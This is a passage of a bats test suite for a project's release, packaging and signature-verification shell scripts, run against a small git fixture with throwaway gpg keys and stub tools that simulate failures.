# Tests of the release commands in release/, on a small fixture: a git
# repository with the release scripts and a project that installs one file, whose
# release is one zip. The package tests try the real release.

# shellcheck disable=SC2030,SC2031 # bats runs each case in a subshell of its own
setup() {
    local package
    command -v git >/dev/null || skip "git, which the release command needs, cannot be found"
    for package in git jq fakeroot dpkg-dev; do
        dpkg-query --show --showformat='${db:Status-Status}' "$package" 2>/dev/null | grep -qx installed ||
            skip "$package, which the release command needs, is not installed"
    done
    fixture=$BATS_TEST_TMPDIR/fixture
    local source_dir=$BATS_TEST_DIRNAME/..
    mkdir -p "$fixture/cmake"
    cp -r "$source_dir/release" "$fixture/"
    cp "$source_dir/.gitignore" "$fixture/"
    echo "fixture  zip  any  any  fixture-{version}.zip" >"$fixture/cmake/release-packages.txt"
    printf '%s\n' "Source: fixture" "Build-Depends: cmake" "Build-Depends-Arch: git, fakeroot, dpkg-dev, jq, sqv" "X-Sign-Depends: gpg" \
        >"$fixture/cmake/depends.control"
    cat >"$fixture/CMakeLists.txt" <<'EOF'
cmake_minimum_required(VERSION 3.25)
project(fixture VERSION 1.2.3 LANGUAGES NONE)
install(FILES README.md DESTINATION .)
EOF
    cat >"$fixture/CMakePresets.json" <<'EOF'
{
  "version": 6,
  "configurePresets": [{ "name": "fixture", "binaryDir": "${sourceDir}/build/${presetName}" }]
}
EOF
    echo "The fixture's one document." >"$fixture/README.md"
    printf '# Changes\n\n## 1.2.3\n\n- The fixture.\n' >"$fixture/NEWS.md"
    git -C "$fixture" init -q
    commit_fixture "The fixture"
}

# Puts files in dist/ that a release must keep, an older release and a signature,
# and records their sums in $kept.
keep_in_dist() {
    mkdir -p "$fixture/dist"
    echo "-----BEGIN PGP SIGNATURE-----" >"$fixture/dist/my-signature.asc"
    echo "an older release" >"$fixture/dist/fixture-0.9.0.zip"
    kept=$(cd "$fixture/dist" && sha256sum my-signature.asc fixture-0.9.0.zip)
}

# Checks that the release just run failed, saying the given words, and left dist/
# holding only what keep_in_dist put there, unchanged; the first argument says
# what made it fail, for the messages.
assert_failed_keeping_dist() {
    local why=$1 words=$2 listed
    if [[ $status -eq 0 || $said != *"$words"* ]]; then
        echo "with $why, the release ended with status $status, saying:"
        echo "$said"
        echo "expected a failure saying: $words"
        return 1
    fi
    listed=$(find "$fixture/dist" -mindepth 1 -printf '%P\n' | LC_ALL=C sort)
    [[ $listed == $'fixture-0.9.0.zip\nmy-signature.asc' ]] || { echo "with $why, dist/ holds: ${listed//$'\n'/ }"; return 1; }
    [[ $(cd "$fixture/dist" && sha256sum my-signature.asc fixture-0.9.0.zip) == "$kept" ]] ||
        { echo "with $why, the failed release changed what dist/ held"; return 1; }
}

# Runs the fixture's release command, with the given options and the
# environment in the array release_environment, from the fixture's root or the
# folder $release_from; $said is all it wrote.
release() {
    status=0
    said=$(cd "${release_from:-$fixture}" && env ${release_environment[@]+"${release_environment[@]}"} \
        "$fixture/release/release.sh" "$@" 2>&1) || status=$?
}

# Commits every change to the fixture.
commit_fixture() {
    git -C "$fixture" add -A
    git -C "$fixture" -c user.name=Fixture -c user.email=fixture@example.org commit -qm "$1"
}

# Makes a release of the fixture and unpacks its source archive into a folder of
# the case's own, with no git, setting $unpacked to the tree.
unpack_source_archive() {
    release
    [[ $status -eq 0 ]] || { echo "the release of the fixture failed: $said"; return 1; }
    mkdir "$BATS_TEST_TMPDIR/unpacked"
    tar -xzf "$fixture/dist/fixture-1.2.3.tar.gz" -C "$BATS_TEST_TMPDIR/unpacked"
    unpacked=$BATS_TEST_TMPDIR/unpacked/fixture-1.2.3
}

# Puts a git first on the fixture's system PATH that refuses the checkout, as
# git refuses one owned by another user, whatever user runs the test.
refusing_git() {
    mkdir -p "$BATS_TEST_TMPDIR/bin"
    printf '%s\n' '#!/bin/sh' "echo \"fatal: detected dubious ownership in repository at '\$PWD'\" >&2" 'exit 128' \
        >"$BATS_TEST_TMPDIR/bin/git"
    chmod +x "$BATS_TEST_TMPDIR/bin/git"
    first_on_system_path "$BATS_TEST_TMPDIR/bin"
}

@test "the release command refuses uncommitted work, a tree git cannot vouch for, what it lacks, or a dist/ with anything in it" {
    # what makes it refuse | the refusal's own words, * standing for any text
    local -a cases=(
        "a changed file|No release from uncommitted work*README.md"
        "a change staged but not committed|No release from uncommitted work*README.md"
        "a deleted file|No release from uncommitted work*README.md"
        "a renamed file|No release from uncommitted work*NOTES.md"
        "an untracked file|No release from uncommitted work*stray.txt"
        "a changed file in a clone git refuses, with SOURCE_DATE_EPOCH set|git cannot tell whether*detected dubious ownership"
        "an unchanged clone git refuses|git cannot tell whether*detected dubious ownership"
        "a new version with no entry in NEWS.md|NEWS.md's newest entry is \"## 1.2.3\", and project() in CMakeLists.txt gives version 1.3.0"
        "a NEWS entry newer than the version|NEWS.md's newest entry is \"## 1.3.0\", and project() in CMakeLists.txt gives version 1.2.3"
        "a NEWS heading that only begins with the version|NEWS.md's newest entry is \"## 1.2\""
        "a NEWS heading that extends the version|NEWS.md's newest entry is \"## 1.2.3.1\""
        "a plain paragraph in the NEWS entry|NEWS.md: the entry \"## 1.2.3\" holds a line that the Debian changelog cannot take*A paragraph of its own."
        "a line of the package list naming no preset|missing-preset, on the line of missing-1.2.3.zip, is no configure preset"
        "a tree outside any git checkout, with SOURCE_DATE_EPOCH set|is no git checkout"
        "an unpacked source archive, with SOURCE_DATE_EPOCH set|is no git checkout"
        "a Debian package it needs not installed|needs Debian packages that are not installed*value-report-no-such-package (>= 1)*apt-get update && apt-get satisfy --no-install-recommends \"\$(release/depends.sh build release)\""
        "a signing key, and a Debian package that signing needs not installed, --signing-key=ABCD|not installed*value-report-no-such-signer*depends.sh build release sign)"
        "a dist/ holding files|dist/ already holds files*my-signature.asc"
        "a dist/ holding an empty folder|dist/ already holds files*old"
        "an option the command does not know, --replace-dist=no|usage:"
        "a maintainer with no address, --maintainer=Jane Doe|The maintainer \"Jane Doe\" has no address"
        "a maintainer with an empty address, --maintainer=Jane Doe <>|The maintainer \"Jane Doe <>\" has no address"
        "a maintainer that is a bare address, --maintainer=<jane@example.org>|The maintainer \"<jane@example.org>\" has no address"
        "a maintainer of two lines|The maintainer \\$'Jane Doe\\\\nMax <max@example.org>' is not one line of printable characters"
        "a header in /usr/local/include|would take these files before the system's own*/local/include/stdio.h"
        "a library in /usr/local/lib|would take these files before the system's own*/local/lib/x86_64-linux-gnu/libc.so"
    )
    local entry reason named
    local -a definitions
    for entry in "${cases[@]}"; do
        reason=${entry%%|*} named=${entry#*|}
        rm -rf "$BATS_TEST_TMPDIR/fixture" "$BATS_TEST_TMPDIR/unpacked" && setup
        release_environment=() definitions=()
        case $reason in
        "a changed file") echo "not committed" >>"$fixture/README.md" ;;
        "a change staged but not committed") echo "staged" >>"$fixture/README.md" && git -C "$fixture" add README.md ;;
        "a deleted file") rm "$fixture/README.md" ;;
        "a renamed file") git -C "$fixture" mv README.md NOTES.md ;;
        "an untracked file") : >"$fixture/stray.txt" ;;
        "a changed file in a clone git refuses"*)
            refusing_git && echo "not committed" >>"$fixture/README.md"
            release_environment+=(SOURCE_DATE_EPOCH=1700000000)
            ;;
        "an unchanged clone git refuses") refusing_git ;;
        "a tree outside any git checkout"*)
            rm -rf "$fixture/.git" && release_environment+=(SOURCE_DATE_EPOCH=1700000000)
            ;;
        "an unpacked source archive"*)
            unpack_source_archive && rm -rf "$fixture" && mv "$unpacked" "$fixture"
            release_environment+=(SOURCE_DATE_EPOCH=1700000000)
            ;;
        "a new version with no entry in NEWS.md")
            sed -i 's/VERSION 1.2.3/VERSION 1.3.0/' "$fixture/CMakeLists.txt" && commit_fixture "Version 1.3.0"
            ;;
        "a NEWS entry newer than the version")
            sed -i 's/^## 1.2.3$/## 1.3.0\n\n- Next.\n\n&/' "$fixture/NEWS.md" && commit_fixture "News of 1.3.0"
            ;;
        "a plain paragraph in the NEWS entry")
            echo "A paragraph of its own." >>"$fixture/NEWS.md" && commit_fixture "A paragraph"
            ;;
        "a NEWS heading that only begins with the version")
            sed -i 's/^## 1.2.3$/## 1.2/' "$fixture/NEWS.md" && commit_fixture "A shorter heading"
            ;;
        "a NEWS heading that extends the version")
            sed -i 's/^## 1.2.3$/## 1.2.3.1/' "$fixture/NEWS.md" && commit_fixture "A longer heading"
            ;;
        "a line of the package list naming no preset")
            echo "missing-preset  zip  any  any  missing-{version}.zip" >>"$fixture/cmake/release-packages.txt"
            commit_fixture "A package with no preset"
            ;;
        "a Debian package it needs not installed")
            sed -i 's/^Build-Depends-Arch: .*/&, value-report-no-such-package (>= 1)/' "$fixture/cmake/depends.control"
            commit_fixture "A package the release needs"
            ;;
        "a signing key, and a Debian package that signing needs not installed"*)
            sed -i 's/^X-Sign-Depends: .*/&, value-report-no-such-signer/' "$fixture/cmake/depends.control"
            commit_fixture "A package signing needs" && definitions=("${reason##*, }")
            ;;
        "a dist/ holding files") ;;
        "a dist/ holding an empty folder") mkdir -p "$fixture/dist/old" ;;
        "an option the command does not know"* | "a maintainer with"* | "a maintainer that"*) definitions=("${reason##*, }") ;;
        "a maintainer of two lines") definitions=($'--maintainer=Jane Doe\nMax <max@example.org>') ;;
        "a header in /usr/local/include") plant_in_usr_local include/stdio.h ;;
        "a library in /usr/local/lib") plant_in_usr_local lib/x86_64-linux-gnu/libc.so ;;
        *) echo "the table names a reason it does not know: $reason"; return 1 ;;
        esac
        [[ $reason == "a dist/ holding an empty folder" ]] || keep_in_dist
        release ${definitions[@]+"${definitions[@]}"}
        # shellcheck disable=SC2053 # the refusal's words are a pattern
        if [[ $status -eq 0 || $(tr -s '[:space:]' ' ' <<<"$said") != *$named* ]]; then
            echo "with $reason, the release command ended with status $status, saying:"
            echo "$said"
            echo "expected a refusal naming $named"
            return 1
        fi
        if [[ $reason == "a dist/ holding an empty folder" ]]; then
            [[ -d $fixture/dist/old ]] || { echo "with $reason, the refused release deleted it"; return 1; }
        else
            [[ $(cd "$fixture/dist" && sha256sum my-signature.asc fixture-0.9.0.zip) == "$kept" ]] ||
                { echo "with $reason, the refused release changed what dist/ held"; return 1; }
        fi
        [[ ! -e $fixture/build ]] || { echo "with $reason, the refused release built something"; return 1; }
        [[ $said != *module.py* ]] || { echo "with $reason, the refusal names a file no compiler takes: $said"; return 1; }
    done
}

@test "a release into an empty dist/ puts its files in dist/ itself, its source archive naming its commit" {
    mkdir "$fixture/dist"
    release
    [[ $status -eq 0 ]] || { echo "the release failed with status $status: $said"; return 1; }
    local listed named commit
    listed=$(find "$fixture/dist" -mindepth 1 -printf '%P\n' | LC_ALL=C sort)
    [[ $listed == $'SHA256SUMS\nfixture-1.2.3.buildinfo\nfixture-1.2.3.cdx.json\nfixture-1.2.3.tar.gz\nfixture-1.2.3.zip' ]] ||
        { echo "dist/ holds: ${listed//$'\n'/ }"; return 1; }
    named=$(zcat "$fixture/dist/fixture-1.2.3.tar.gz" | { git get-tar-commit-id; cat >/dev/null; })
    commit=$(git -C "$fixture" rev-parse HEAD)
    [[ $named == "$commit" ]] || { echo "the source archive names the commit '$named', the release's is $commit"; return 1; }
}

@test "the commands that a release advises, to publish it or to replace dist/, keep the options it was given, and run as printed" {
    local maintainer="--maintainer='Jane Doe <jane@example.org>'" advice ran
    release --maintainer='Jane Doe <jane@example.org>'
    [[ $status -eq 0 ]] || { echo "the release failed with status $status: $said"; return 1; }
    advice=$(tail -n 1 <<<"$said")
    [[ $advice == "  release/release.sh $maintainer --signing-key=<fingerprint> --replace-dist" ]] ||
        { echo "the release advises, to publish it: $advice"; echo "expected it to keep $maintainer"; return 1; }
    release --maintainer='Jane Doe <jane@example.org>'
    [[ $status -ne 0 ]] || { echo "a release into a dist/ holding one passed: $said"; return 1; }
    advice=$(tail -n 1 <<<"$said")
    [[ $advice == "  release/release.sh $maintainer --replace-dist" ]] ||
        { echo "the release advises, to replace dist/: $advice"; echo "expected it to keep $maintainer"; return 1; }
    ran=$(cd "$fixture" && bash -c "$advice" 2>&1) || { echo "the advice, run as printed, failed: $ran"; return 1; }
    [[ $(jq -r .metadata.supplier.name "$fixture/dist/fixture-1.2.3.cdx.json") == "Jane Doe" ]] ||
        { echo "the advice, run as printed, made a release naming another maintainer"; return 1; }
}

@test "asked to replace dist/, the release command leaves in it only its packages and their sums, wherever it runs" {
    keep_in_dist
    # The script's own header lets it run from anywhere: its packages go to the tree's dist/.
    release_from=$BATS_TEST_TMPDIR/elsewhere
    mkdir "$release_from"
    release --replace-dist
    [[ $status -eq 0 ]] || { echo "the release failed with status $status: $said"; return 1; }
    local listed
    listed=$(find "$fixture/dist" -mindepth 1 -printf '%P\n' | LC_ALL=C sort)
    [[ $listed == $'SHA256SUMS\nfixture-1.2.3.buildinfo\nfixture-1.2.3.cdx.json\nfixture-1.2.3.tar.gz\nfixture-1.2.3.zip' ]] ||
        { echo "dist/ holds: ${listed//$'\n'/ }"; return 1; }
    (cd "$fixture/dist" && sha256sum --check --strict --quiet SHA256SUMS)
    listed=$(find "$release_from" -mindepth 1)
    [[ -z $listed ]] || { echo "the release left in the folder it ran from: ${listed//$'\n'/ }"; return 1; }
}

@test "a release asked to replace dist/ that fails on the way leaves dist/ as it was" {
    # A second package, whose build fails once the first is made.
    echo "broken  zip  any  any  broken-{version}.zip" >>"$fixture/cmake/release-packages.txt"
    sed -i 's/"configurePresets": \[/&{ "name": "broken", "inherits": "fixture", "cacheVariables": { "BROKEN": "ON" } },/' \
        "$fixture/CMakePresets.json"
    printf '%s\n' 'if(BROKEN)' '  message(FATAL_ERROR "this build fails")' 'endif()' >>"$fixture/CMakeLists.txt"
    commit_fixture "A package that fails"
    keep_in_dist
    release --replace-dist
    assert_failed_keeping_dist "a package whose build fails" "this build fails"
}

@test "a bare ctest at the root of a checkout leaves nothing that git sees, which would stop a release" {
    local left
    (cd "$fixture" && ctest -V >/dev/null 2>&1) || true # it finds no tests; only what it leaves matters
    left=$(git -C "$fixture" status --porcelain --untracked-files=all)
    [[ -z $left ]] || { echo "ctest left files that git sees:"; echo "$left"; return 1; }
}

@test "the package, verify and release scripts work in no folder that holds files of other work, and keep them" {
    local folder=$BATS_TEST_TMPDIR/mine
    mkdir "$BATS_TEST_TMPDIR/release"
    # the command, with FOLDER for the folder it is given and RELEASE for an
    # empty release | what its refusal must say | what the folder holds: a file
    # of notes, only a fresh repository's hidden .git, a user's own files under
    # the names verify works with, or, for the release command's staging folder,
    # a link to a folder of notes and a user's dist/ and source/
    local -a cases=(
        "release/package.sh fixture FOLDER|holds what package.sh did not make*notes.txt|notes"
        "release/package.sh fixture FOLDER|holds what package.sh did not make*.git|hidden"
        "release/verify.sh --work=FOLDER RELEASE|holds what verify.sh did not make*notes.txt|notes"
        "release/verify.sh --work=FOLDER RELEASE|holds what verify.sh did not make*.git|hidden"
        "release/verify.sh --work=FOLDER RELEASE|holds what verify.sh did not make*dist*release.log*source|verify's own names"
        "release/verify.sh --work=FOLDER FOLDER/release|is in the work folder|notes"
        "release/verify.sh --work=FOLDER/work FOLDER|is in the release|notes"
        "release/release.sh|holds what release.sh did not make*notes.txt|notes"
        "release/release.sh|holds what release.sh did not make*dist*notes.txt*source|a link"
    )
    local entry command refusal holds answer held expected name
    for entry in "${cases[@]}"; do
        IFS='|' read -r command refusal holds <<<"$entry"
        # The release command's staging folder is its own.
        [[ $command != release/release.sh ]] || folder=$fixture/build/release-build
        rm -rf "$folder" "$BATS_TEST_TMPDIR/linked" && mkdir -p "$folder"
        case $holds in
        notes) echo "my own work" >"$folder/notes.txt" ;;
        hidden) git init -q "$folder" ;;
        "verify's own names" | "a link")
            if [[ $holds == "a link" ]]; then
                rmdir "$folder" && mkdir "$BATS_TEST_TMPDIR/linked" && ln -s "$BATS_TEST_TMPDIR/linked" "$folder"
                echo "my own work" >"$folder/notes.txt"
            else
                echo "my own work" >"$folder/release.log"
            fi
            for name in dist source; do
                mkdir "$folder/$name" && echo "my own work" >"$folder/$name/notes.txt"
            done
            ;;
        esac
        expected=$(cd "$folder" && find . -mindepth 1 ! -path './.git/*' -printf '%P %s\n' | sort)
        status=0
        command=${command//FOLDER/$folder}
        # shellcheck disable=SC2086 # the command splits into its words
        answer=$(cd "$fixture" && ${command//RELEASE/$BATS_TEST_TMPDIR/release} 2>&1) || status=$?
        # shellcheck disable=SC2053 # the refusal's words are a pattern
        if [[ $status -eq 0 || $(tr -s '[:space:]' ' ' <<<"$answer") != *$refusal* ]]; then
            echo "given a folder holding $holds, $command ended with status $status, saying:"
            echo "$answer"
            echo "expected a failure saying: $refusal"
            return 1
        fi
        held=$(cd "$folder" && find . -mindepth 1 ! -path './.git/*' -printf '%P %s\n' | sort)
        [[ $held == "$expected" && ! -L $folder/notes.txt ]] || {
            echo "given a folder holding $holds, $command left in it:"
            echo "${held:-nothing}"
            echo "expected what it held before:"
            echo "$expected"
            return 1
        }
    done
}

# Puts the given folder first on the fixture's system PATH, the one a release
# gives its build, committed, so that its programs take the place of the system's.
first_on_system_path() {
    sed -i "s|^system_path=|system_path=$1:|" "$fixture/release/common.bash"
    grep -q "^system_path=$1:" "$fixture/release/common.bash" || { echo "the fixture names no system_path"; return 1; }
    commit_fixture "Programs of the case's own"
}

# Puts first on PATH a program of the given name that counts its calls in a file
# of the case's own, passing each to the real one, but for the call of the given
# number, which fails with no output. The count starts afresh.
failing_on_call() {
    local tool=$1 call=$2 real
    real=$(command -v "$tool")
    mkdir -p "$BATS_TEST_TMPDIR/bin"
    rm -f "$BATS_TEST_TMPDIR/calls-$tool"
    # shellcheck disable=SC2016 # the wrapper's own variables
    printf '%s\n' '#!/bin/sh' "calls=$BATS_TEST_TMPDIR/calls-$tool" 'echo x >>"$calls"' \
        "[ \"\$(wc -l <\"\$calls\")\" -ne $call ] || exit 1" "exec $real \"\$@\"" >"$BATS_TEST_TMPDIR/bin/$tool"
    chmod +x "$BATS_TEST_TMPDIR/bin/$tool"
}

@test "a tool that fails on one call in the middle of a release stops it, naming the tool, and leaves dist/ as it was" {
    local tool calls middle
    # The tools a release calls several times, counted on a release that goes well.
    local -a tools=(cmake git jq sha256sum dpkg-distaddfile)
    first_on_system_path "$BATS_TEST_TMPDIR/bin"
    for tool in "${tools[@]}"; do
        failing_on_call "$tool" 0
    done
    release_environment=("PATH=$BATS_TEST_TMPDIR/bin:$PATH")
    release --replace-dist
    [[ $status -eq 0 ]] || { echo "the release with counting wrappers failed: $said"; return 1; }
    local -A counted=()
    for tool in "${tools[@]}"; do
        counted[$tool]=$(wc -l <"$BATS_TEST_TMPDIR/calls-$tool")
    done
    for tool in "${tools[@]}"; do
        calls=${counted[$tool]}
        ((calls >= 2)) || { echo "a release calls $tool $calls times, not several"; return 1; }
        middle=$((calls / 2 + 1))
        failing_on_call "$tool" "$middle"
        rm -rf "$fixture/build" "$fixture/dist"
        keep_in_dist
        release --replace-dist
        assert_failed_keeping_dist "$tool failing on call $middle of $calls" "$tool" || return 1
        failing_on_call "$tool" 0
    done
}

# Makes a throwaway OpenPGP key, created long before any commit, in a keyring of
# the case's own, and sets $key to its fingerprint.
make_signing_key() {
    command -v gpg >/dev/null || skip "gpg, which signs a release, is not installed (package gnupg)"
    export GNUPGHOME=$BATS_TEST_TMPDIR/gnupg
    mkdir -m 700 "$GNUPGHOME"
    gpg --batch --quiet --faked-system-time 1000000000! --passphrase '' \
        --quick-generate-key 'Release Test <release-test@example.org>' ed25519 sign never 2>/dev/null
    key=$(gpg --batch --with-colons --list-secret-keys | awk -F: '$1 == "fpr" { print $10; exit }')
    [[ -n $key ]] || { echo "no test key was made"; return 1; }
}

teardown() {
    [[ -z ${GNUPGHOME:-} ]] || gpgconf --kill gpg-agent 2>/dev/null || true
}

# Puts a file at the given path in a /usr/local of the case's own, which the
# fixture's release takes for the machine's, committed.
plant_in_usr_local() {
    local root=$BATS_TEST_TMPDIR/local
    mkdir -p "$(dirname "$root/$1")" "$root/lib/python3/dist-packages" && echo "/* planted */" >"$root/$1"
    echo "a module of another language's, which no compiler takes" >"$root/lib/python3/dist-packages/module.py"
    sed -i "s|local_root=/usr/local\$|local_root=$root|" "$fixture/release/sealed.bash"
    grep -q "local_root=$root\$" "$fixture/release/sealed.bash" || { echo "the fixture names no local_root"; return 1; }
    commit_fixture "A /usr/local of the case's own"
}

@test "each install advice that a script prints adds the architectures its list needs, and its list holds what the script found missing" {
    make_signing_key
    release --signing-key="$key"
    [[ $status -eq 0 ]] || { echo "the signed release failed: $said"; return 1; }
    cp -r "$fixture/dist" "$BATS_TEST_TMPDIR/release"
    # The scripts' PATH from now on: every program of this machine's but sqv.
    mkdir "$BATS_TEST_TMPDIR/no-sqv"
    find /usr/bin /usr/sbin -maxdepth 1 -xtype f -exec cp -s -n -t "$BATS_TEST_TMPDIR/no-sqv" {} +
    rm "$BATS_TEST_TMPDIR/no-sqv/sqv"
    sed -i "s|^system_path=.*|system_path=$BATS_TEST_TMPDIR/no-sqv|" "$fixture/release/common.bash"
    commit_fixture "Every program but sqv"
    gpg --batch --export "$key" >"$BATS_TEST_TMPDIR/publisher.gpg"
    # what is missing | the command that misses it; each package stays missing
    # for the rows below its own
    local -a cases=(
        "sqv|verify --key=$BATS_TEST_TMPDIR/publisher.gpg"
        "value-report-no-such-package:arm64|release"
        "value-report-no-such-signer|release --signing-key=$key"
        "value-report-no-such-package:arm64|verify"
    )
    local entry missing command advice purposes list architectures architecture
    local -a words
    for entry in "${cases[@]}"; do
        IFS='|' read -r missing command <<<"$entry"
        case "$missing|$command" in
        value-report-no-such-package*release)
            sed -i "s/^Build-Depends-Arch: .*/&, $missing/" "$fixture/cmake/depends.control" && commit_fixture "Needs more"
            ;;
        value-report-no-such-signer*)
            sed -i "s/^X-Sign-Depends: .*/&, $missing/" "$fixture/cmake/depends.control" && commit_fixture "Needs more"
            ;;
        esac
        read -ra words <<<"$command"
        if [[ ${words[0]} == release ]]; then
            release "${words[@]:1}" --replace-dist
        else
            verify "$BATS_TEST_TMPDIR/release" "${words[@]:1}"
        fi
        advice=$(grep -oE 'Install what it needs with: .*' <<<"$said") || true
        [[ $status -ne 0 && $advice =~ apt-get\ update\ \&\&\ apt-get\ satisfy\ --no-install-recommends\ \"\$\(release/depends\.sh\ ([a-z\ ]+)\)\"$ ]] || {
            echo "with $missing missing, $command ended with status $status, advising: ${advice:-nothing}; it said:"
            echo "$said"
            return 1
        }
        purposes=${BASH_REMATCH[1]}
        # Run from any folder, as root: it goes to the tree first.
        [[ $advice == "Install what it needs with: cd $(printf %q "$fixture") && "* ]] ||
            { echo "$command's advice does not go to $fixture first: $advice"; return 1; }
        # shellcheck disable=SC2086 # the purposes are words
        list=$(cd "$fixture" && release/depends.sh $purposes)
        [[ ", $list, " == *", $missing, "* ]] ||
            { echo "with $missing missing, $command advises installing $purposes: $list"; return 1; }
        architectures=$(grep -oE ':[a-z0-9]+' <<<"$list" | cut -c2-) || true # none is no error
        for architecture in $architectures; do
            [[ $advice == *"dpkg --add-architecture $architecture && "*"apt-get update"* ]] ||
                { echo "$command's advice installs $list without adding $architecture first: $advice"; return 1; }
        done
    done
}

@test "a release signed with a key or subkey older or newer than its commit verifies with its key, signs the same bytes again, and fails without its signature or once SHA256SUMS changes" {
    command -v sqv >/dev/null || skip "sqv, which checks a signature, is not installed"
    make_signing_key
    # the key's age | the release's time, before or after the key was made
    local -a cases=("made before the commit|" "made after the commit|1500000000"
        "with a signing subkey made after its primary key and the commit|1500000000")
    local entry file
    for entry in "${cases[@]}"; do
        release_environment=()
        [[ -z ${entry#*|} ]] || release_environment=("SOURCE_DATE_EPOCH=${entry#*|}")
        case $entry in
        "made after"*)
            gpg --batch --quiet --passphrase '' --quick-generate-key 'Late Key <late@example.org>' ed25519 sign never \
                2>/dev/null
            key=$(gpg --batch --with-colons --list-secret-keys late@example.org | awk -F: '$1 == "fpr" { print $10; exit }')
            ;;
        "with a signing subkey"*)
            gpg --batch --quiet --faked-system-time 1000000000! --passphrase '' \
                --quick-generate-key 'Subkey Test <subkey@example.org>' ed25519 cert never 2>/dev/null
            key=$(gpg --batch --with-colons --list-secret-keys subkey@example.org | awk -F: '$1 == "fpr" { print $10; exit }')
            gpg --batch --quiet --passphrase '' --quick-add-key "$key" ed25519 sign never 2>/dev/null
            ;;
        esac
        release --signing-key="$key" --replace-dist
        [[ $status -eq 0 ]] || { echo "with a key ${entry%%|*}, the signed release failed: $said"; return 1; }
        [[ $said == *"SHA256SUMS is signed, in SHA256SUMS.asc, by the key $key."* ]] ||
            { echo "with a key ${entry%%|*}, the signed release does not end naming its key $key:"; echo "$said"; return 1; }
        # The key as gpg exports it, binary or armoured.
        gpg --batch --export "$key" >"$BATS_TEST_TMPDIR/publisher.gpg"
        gpg --batch --armor --export "$key" >"$BATS_TEST_TMPDIR/publisher.asc"
        for file in publisher.gpg publisher.asc; do
            verify "$fixture/dist" --key="$BATS_TEST_TMPDIR/$file"
            [[ $status -eq 0 && $said == *"SHA256SUMS.asc: a good signature of SHA256SUMS by each of these keys, of $BATS_TEST_TMPDIR/$file: "[0-9A-F]* ]] ||
                { echo "with a key ${entry%%|*}, verify with $file ended with status $status, saying:"; echo "$said"; return 1; }
        done
        cp "$fixture/dist/SHA256SUMS.asc" "$BATS_TEST_TMPDIR/first.asc"
        cp -r "$fixture/dist" "$BATS_TEST_TMPDIR/first"
        release --signing-key="$key" --replace-dist
        cmp "$BATS_TEST_TMPDIR/first.asc" "$fixture/dist/SHA256SUMS.asc" || {
            echo "with a key ${entry%%|*}, the same key signed the same release into other bytes"
            diff -r "$BATS_TEST_TMPDIR/first" "$fixture/dist"
            return 1
        }
    done
    # Signed by another key, which the verifier's own keyrings hold, gpgv's among them.
    gpg --batch --quiet --passphrase '' --quick-generate-key 'Other Key <other@example.org>' ed25519 sign never 2>/dev/null
    local other
    other=$(gpg --batch --with-colons --list-secret-keys other@example.org | awk -F: '$1 == "fpr" { print $10; exit }')
    gpg --batch --export "$other" >"$GNUPGHOME/trustedkeys.gpg"
    release --signing-key="$other" --replace-dist
    verify "$fixture/dist" --key="$BATS_TEST_TMPDIR/publisher.gpg"
    [[ $status -ne 0 && $said == *"holds good signatures of SHA256SUMS by 0 of the keys in"* ]] || {
        echo "a release signed by another key than --key's, which the verifier's keyrings hold, verified with status $status:"
        echo "$said"
        return 1
    }
    # Signed by the publisher and a second key, whose signature sqv warns of, the
    # publisher's key alone given; then a key file of both, two signers counted.
    gpg --batch --yes --armor --local-user "$key" --local-user "$other" --detach-sign \
        --output "$fixture/dist/SHA256SUMS.asc" "$fixture/dist/SHA256SUMS"
    verify "$fixture/dist" --key="$BATS_TEST_TMPDIR/publisher.gpg"
    [[ $status -eq 0 && $said == *"SHA256SUMS.asc: a good signature of SHA256SUMS by each of these keys, of"* ]] ||
        { echo "a release signed by its publisher and a second key does not verify with the publisher's key:"; echo "$said"; return 1; }
    gpg --batch --export "$key" "$other" >"$BATS_TEST_TMPDIR/both.gpg"
    verify "$fixture/dist" --key="$BATS_TEST_TMPDIR/both.gpg" --signatures=2
    [[ $status -eq 0 && $said == *"by each of these keys, of $BATS_TEST_TMPDIR/both.gpg: "[0-9A-F]*", "[0-9A-F]* ]] ||
        { echo "given a key file of both its signers, verify ended with status $status, saying:"; echo "$said"; return 1; }
    # Signed by the key, which its publisher then revoked, as the key they give says.
    gpg --batch --export "$other" >"$BATS_TEST_TMPDIR/other.gpg"
    verify "$fixture/dist" --key="$BATS_TEST_TMPDIR/other.gpg"
    [[ $status -eq 0 ]] || { echo "the release signed by the other key does not verify with it:"; echo "$said"; return 1; }
    sed 's/^:-----BEGIN/-----BEGIN/' "$GNUPGHOME/openpgp-revocs.d/$other.rev" | gpg --batch --quiet --import 2>/dev/null
    gpg --batch --export "$other" >"$BATS_TEST_TMPDIR/other.gpg"
    verify "$fixture/dist" --key="$BATS_TEST_TMPDIR/other.gpg"
    [[ $status -ne 0 && $said == *"holds good signatures of SHA256SUMS by 0 of the keys in"* ]] || {
        echo "a release signed by a key that the key file gives as revoked verified with status $status:"
        echo "$said"
        return 1
    }
    # The release as it is, without its signature; then another first digit of
    # the first sum, whatever it was.
    cp -r "$fixture/dist" "$BATS_TEST_TMPDIR/unsigned" && rm "$BATS_TEST_TMPDIR/unsigned/SHA256SUMS.asc"
    awk 'NR == 1 { $0 = (substr($0, 1, 1) == "0" ? "1" : "0") substr($0, 2) } 1' "$fixture/dist/SHA256SUMS" \
        >"$BATS_TEST_TMPDIR/changed" && mv "$BATS_TEST_TMPDIR/changed" "$fixture/dist/SHA256SUMS"
    local -a refusals=("unsigned|holds no signature, SHA256SUMS.asc" "$fixture/dist|holds good signatures of SHA256SUMS by 0 of the keys")
    for entry in "${refusals[@]}"; do
        [[ $entry != unsigned* ]] || entry=$BATS_TEST_TMPDIR/$entry
        verify "${entry%%|*}" --key="$BATS_TEST_TMPDIR/publisher.gpg"
        entry=${entry#*|}
        [[ $status -ne 0 && $said == *"$entry"* ]] ||
            { echo "verify with the key ended with status $status, saying:"; echo "$said"; echo "expected: $entry"; return 1; }
    done
}

@test "a signing key that is missing or cannot sign stops the release before it builds, and keeps dist/" {
    make_signing_key
    # the key | what makes it unusable
    local -a cases=(
        "0123456789ABCDEF0123456789ABCDEF01234567|it is not in the keyring"
        "guarded by a passphrase|no agent holds its passphrase"
    )
    local entry signing_key
    for entry in "${cases[@]}"; do
        case ${entry%%|*} in
        guarded*)
            gpg --batch --quiet --faked-system-time 1000000000! --pinentry-mode loopback --passphrase 'a secret' \
                --quick-generate-key 'Guarded Key <guarded@example.org>' ed25519 sign never 2>/dev/null
            signing_key=$(gpg --batch --with-colons --list-secret-keys guarded@example.org | awk -F: '$1 == "fpr" { print $10; exit }')
            # The agent forgets the passphrase it was given to make the key.
            gpgconf --kill gpg-agent
            ;;
        [0-9A-F]*) signing_key=${entry%%|*} ;;
